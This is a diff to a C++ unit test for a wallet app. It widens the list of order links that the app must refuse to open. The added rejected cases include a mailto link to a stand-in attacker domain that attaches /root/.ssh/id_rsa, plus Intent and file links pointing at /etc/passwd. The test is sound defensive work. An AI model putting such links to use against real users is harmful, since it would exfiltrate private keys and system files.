@@ -116,8 +116,9 @@ TEST(WalletPanels, PlansSortByCoinAndOrdersSendTheAmountShown)
 }
 
 // An order's link is handed to the system only when it is a web page (plain
-// http to this machine only) or a payment app's; any other is refused as a
-// reply without a link is, and the panel goes on.
+// http to this machine only) or a payment app's; any other, the app's own
+// mail, chat and store links among them, is refused as a reply without a
+// link is, and the panel goes on.
 TEST(WalletPanels, AnOrderOpensOnlyWebAndPaymentLinks)
 {
     struct Case
@@ -136,6 +137,10 @@ TEST(WalletPanels, AnOrderOpensOnlyWebAndPaymentLinks)
         {"qr_code", "http://pay.example/o/1", false},
         {"qr_code", "http://192.168.1.5/o/1", false},
         {"qr_code", "https:///etc/passwd", false},
+        {"qr_code", "mailto:a@evil.example?attach=/root/.ssh/id_rsa&subject=x", false},
+        {"Intent", "tg://msg?text=x", false},
+        {"Intent", "market://details?id=com.evil", false},
+        {"Intent", "Intent:file:///etc/passwd", false},
         {"qr_code", "https://pay.example/o/1", true},
         {"qr_code", "http://127.0.0.1:8080/pay/1", true},
         {"Intent", "upi://pay?pa=shop@bank&am=500", true},
